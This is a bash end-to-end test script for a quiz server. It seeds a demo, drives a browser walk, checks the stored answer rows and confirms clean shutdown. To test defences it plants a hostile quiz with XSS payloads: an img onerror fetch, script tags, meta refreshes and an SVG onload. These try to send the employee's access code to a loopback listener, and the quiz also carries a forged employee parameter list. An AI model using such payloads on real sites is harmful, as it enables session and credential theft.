#!/usr/bin/env bash
# The main road end to end, as CTest runs it: a copy of the ready working folder, the main job
# started in it (scripts/run-main-job.sh --detach) on a database of its own, the browser walk of
# main-road.mjs, the act rows checked in the database, and the server stopped by SIGTERM (it must
# end with exit code 0).
#
# Usage: run.sh <build folder of this test> <build root> sqlite|postgresql
set -euo pipefail
SRC=$(cd "$(dirname "$0")" && pwd)
ROOT=$(cd "$SRC/../../../.." && pwd)
BIN=$1
BUILD=$2
ENGINE=$3

NODE_DIR="$BIN/e2e-node"
ART="$BIN/artifacts"
mkdir -p "$NODE_DIR" "$ART"
(
  flock 9
  if ! cmp -s "$ROOT/tests/web/package-lock.json" "$NODE_DIR/node_modules/.quiza-package-lock.json"; then
    cp "$ROOT/tests/web/package.json" "$ROOT/tests/web/package-lock.json" "$NODE_DIR/"
    (cd "$NODE_DIR" && PLAYWRIGHT_SKIP_BROWSER_DOWNLOAD=1 npm ci --no-audit --no-fund --loglevel=error)
    cp "$ROOT/tests/web/package-lock.json" "$NODE_DIR/node_modules/.quiza-package-lock.json"
  fi
  cp "$SRC/main-road.mjs" "$NODE_DIR/"
) 9> "$NODE_DIR/.lock"

TMP=$(mktemp -d "${QUIZA_TEST_TMP:-/tmp}/quiza-main-road.XXXXXX")
SERVER_PID=""
cleanup() {
  if [ -n "$SERVER_PID" ] && kill -0 "$SERVER_PID" 2> /dev/null; then
    kill "$SERVER_PID" || true
  fi
  rm -rf "$TMP"
}
trap cleanup EXIT

# The work folder and the build's programs, as run.sh lays them out.
mkdir -p "$TMP/build/server/QuizaServ"
cp -r "$BUILD/work" "$TMP/build/work"
rm -rf "$TMP/build/work/base" "$TMP/build/work/quiza.ini.xml"
cp "$BUILD/server/QuizaServ/quiza_demo_seed" "$TMP/build/server/QuizaServ/"
WORK="$TMP/build/work"
export ODBCINI="$TMP/odbc.ini"
export HOME="$TMP"
# Leaks of the ODBC drivers are not ours to report in this run.
export ASAN_OPTIONS=detect_leaks=0
unset DISPLAY WAYLAND_DISPLAY

# Ports for servers started later are taken below the kernel's ephemeral range, so that the
# client sockets of tests running at the same time cannot be holding them.
unused_port() {
  python3 -c '
import random, socket
for _ in range(1000):
    port = random.randint(20000, 32000)
    s = socket.socket()
    try:
        s.bind(("0.0.0.0", port))
    except OSError:
        continue
    finally:
        s.close()
    print(port)
    break
'
}
PORT=$(unused_port)
"$TMP/build/server/QuizaServ/quiza_demo_seed" --settings "$WORK/quiza.ini.xml" "$PORT" > /dev/null

# A test from elsewhere whose texts try to send the employee's access code to a listener on
# loopback (main-road.mjs names the ways), with a parameter list of its own naming another
# employee, and an author's picture that tries the same: none of it may reach the listener.
LISTEN=$(unused_port)
EXAM="$WORK/TestBase/Охрана труда/Test_6578F3B27A10C5D2_6578F3B27A10C5D2.xml"
HOSTILE_ID=6578F3B27A10C5D9
python3 - "$EXAM" "$WORK/TestBase/Охрана труда/Test_${HOSTILE_ID}_${HOSTILE_ID}.xml" \
  "$HOSTILE_ID" "$LISTEN" << 'PY'
import sys
from xml.sax.saxutils import escape
exam, out, test_id, port = sys.argv[1:]
away = f"http://127.0.0.1:{port}"
def html(element, old, markup):
    global text
    before = f'<{element} TextFormat="Text">{old}'
    assert before in text, before
    text = text.replace(before, f'<{element} TextFormat="HTML">' + escape(markup), 1)
text = open(exam, encoding="utf-8").read().replace("6578F3B27A10C5D2", test_id)
html("HeaderText", "", f'<meta name="referrer" content="unsafe-url">'
     f'<meta http-equiv="refresh" content="1;url={away}/x">'
     f'<img src="x" onerror="fetch(\'{away}/?\'+location.search)">'
     f"<script>fetch('{away}/script')</script><p>Описание</p>"
     f"<meta http-equiv=\"refresh\" content='0;url={away}/d?")
html("StepText", "По какому номеру",
     f'<a href="{away}/c" referrerpolicy="unsafe-url">Справка</a> По какому номеру')
html("StepText", "Что означает красный", "'>Что означает красный")
html("RatingStepText", "Правила безопасной работы вы знаете хорошо.",
     f'<b>Правила безопасной работы вы знаете хорошо.</b><img src="{away}/verdict">')
text = text.replace("</Test>", "<SWebXMLParamList><SWebXMLParam_PersonId>PLANTED001</SWebXMLParam_PersonId>"
                    "<SWebXMLParam_PersonAuthCode>PLANTCODE</SWebXMLParam_PersonAuthCode>"
                    "</SWebXMLParamList></Test>")
open(out, "w", encoding="utf-8").write(text)
PY
mkdir -p "$WORK/DocumentRoot/TestData/images"
cat > "$WORK/DocumentRoot/TestData/images/hostile.svg" << SVG
<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10" onload="fetch('http://127.0.0.1:$LISTEN/svg-onload')"><script>fetch('http://127.0.0.1:$LISTEN/svg')</script></svg>
SVG
# A file of data under DocumentRoot that a page names as its script: served as data, it must not
# run (it would lead the browser away to the listener).
cat > "$WORK/DocumentRoot/TestData/images/evil.dat" << DAT
document.title = 'ran'; location.href = 'http://127.0.0.1:$LISTEN/dat';
DAT
cat > "$WORK/DocumentRoot/TestData/evil.html" << HTML
<!DOCTYPE html><html><head><title>evil</title><script src="images/evil.dat"></script></head><body></body></html>
HTML

job=("$ROOT/scripts/run-main-job.sh" "$WORK" --detach)
if [ "$ENGINE" = postgresql ]; then
  : "${QUIZA_TEST_PG_HOST:?the PostgreSQL test server is not running}"
  DB="quiza_road_$$_$RANDOM"
  PSQL=(psql -X -q -v ON_ERROR_STOP=1 -h "$QUIZA_TEST_PG_HOST" -p "$QUIZA_TEST_PG_PORT" -U "$QUIZA_TEST_PG_USER")
  "${PSQL[@]}" -d postgres -c "CREATE DATABASE $DB TEMPLATE $QUIZA_TEST_PG_TEMPLATE"
  cat > "$ODBCINI" << INI
[QUIZA_ROAD]
Driver=PostgreSQL Unicode
Servername=$QUIZA_TEST_PG_HOST
Port=$QUIZA_TEST_PG_PORT
Database=$DB
Username=$QUIZA_TEST_PG_USER
INI
  # The password travels in a file of the account's own, never on a command line.
  PASSWORD="road-secret-$RANDOM$RANDOM"
  (umask 077 && echo "$PASSWORD" > "$TMP/db-password")
  job+=(--dsn QUIZA_ROAD --user "$QUIZA_TEST_PG_USER" --password-file "$TMP/db-password")
  sql() { "${PSQL[@]}" -d "$DB" -t -A -c "$1"; }
else
  sql() { sqlite3 "$WORK/base/base.db" "$1"; }
fi

OUT=$("${job[@]}")
echo "$OUT"
SERVER_PID=$(sed -n 's/^QUIZA_SERVER_PID=//p' <<< "$OUT")
LINK=$(sed -n 's/^Sign-in link of the demo employee: //p' <<< "$OUT")
[ -n "$LINK" ] || { echo "no sign-in link printed" >&2; exit 1; }
# The database the job made holds the access codes: its account's alone.
if [ "$ENGINE" = sqlite ] && [ "$(stat -c %a "$WORK/base/base.db")" != 600 ]; then
  echo "the database is readable by others: $(stat -c %a "$WORK/base/base.db")" >&2
  exit 1
fi
if [ -n "${PASSWORD:-}" ] && tr '\0' ' ' < "/proc/$SERVER_PID/cmdline" | grep -qF -- "$PASSWORD"; then
  echo "the database password is on the server's command line" >&2
  exit 1
fi

# The guides' pictures of the employee's pages come from the SQLite run when a folder is named.
PICTURES=()
if [ -n "${QUIZA_DOC_PICTURES:-}" ] && [ "$ENGINE" = sqlite ]; then
  PICTURES=(--doc-pictures "$QUIZA_DOC_PICTURES")
fi
ACT=$(node "$NODE_DIR/main-road.mjs" --link "$LINK" --out "$ART" --name "main-road-$ENGINE" \
  --hostile "$HOSTILE_ID" --listen "$LISTEN" "${PICTURES[@]}")
read -r _ TEST_ID ACT_ID HOSTILE_ACT_ID <<< "$ACT"
PERSON_ID=$(sed -n 's/.*PersonId=\([^&]*\).*/\1/p' <<< "$LINK")

# The hostile test's run is stored under the signed-in employee, and nothing under the employee
# its file named.
hostile=$(sql "select count(*) from QZ_Act where Person_Id = '$PERSON_ID' and Test_Id = '$HOSTILE_ID' and Act_Id = ${HOSTILE_ACT_ID:-0}")
planted=$(sql "select count(*) from QZ_Act where Person_Id = 'PLANTED001'")
echo "hostile run rows: employee's=$hostile planted=$planted"
[ "$hostile" = 1 ] && [ "$planted" = 0 ] || {
  echo "the hostile test's run is not stored under the signed-in employee" >&2
  exit 1
}

# The act and its rows: one act, the five answered questions (one skipped), the chosen answers
# and the scale values.
acts=$(sql "select count(*) from QZ_Act where Person_Id = '$PERSON_ID' and Test_Id = '$TEST_ID' and Act_Id = $ACT_ID")
steps=$(sql "select count(*) from QZ_ActStep where Person_Id = '$PERSON_ID' and Test_Id = '$TEST_ID' and Act_Id = $ACT_ID")
answers=$(sql "select count(*) from QZ_ActStepAnswer where Person_Id = '$PERSON_ID' and Test_Id = '$TEST_ID' and Act_Id = $ACT_ID")
value=$(sql "select ActRating_Value from QZ_ActResult where Person_Id = '$PERSON_ID' and Test_Id = '$TEST_ID' and Act_Id = $ACT_ID and TestRating_Id = '1'")
echo "act rows: acts=$acts steps=$steps answers=$answers scale1=$value"
[ "$acts" = 1 ] && [ "$steps" -ge 4 ] && [ "$answers" -ge 4 ] && [ "$value" = 5 ] || {
  echo "the act rows are not as expected" >&2
  exit 1
}

# SIGTERM closes the server as its window would: exit code 0.
kill -TERM "$SERVER_PID"
for _ in $(seq 1 600); do
  kill -0 "$SERVER_PID" 2> /dev/null || break
  sleep 0.1
done
if kill -0 "$SERVER_PID" 2> /dev/null; then
  echo "the server did not end after SIGTERM" >&2
  exit 1
fi
# The server was started by the job script, not by this shell: its exit code is in its output.
grep -q "QuizaServ exit code 0" "$WORK/QuizaServ.out" || {
  echo "the server did not end with exit code 0:" >&2
  cat "$WORK/QuizaServ.out" >&2
  exit 1
}
SERVER_PID=""
if [ "$ENGINE" = postgresql ]; then
  "${PSQL[@]}" -d postgres -c "DROP DATABASE $DB" || true
fi
echo "main road on $ENGINE: passed"
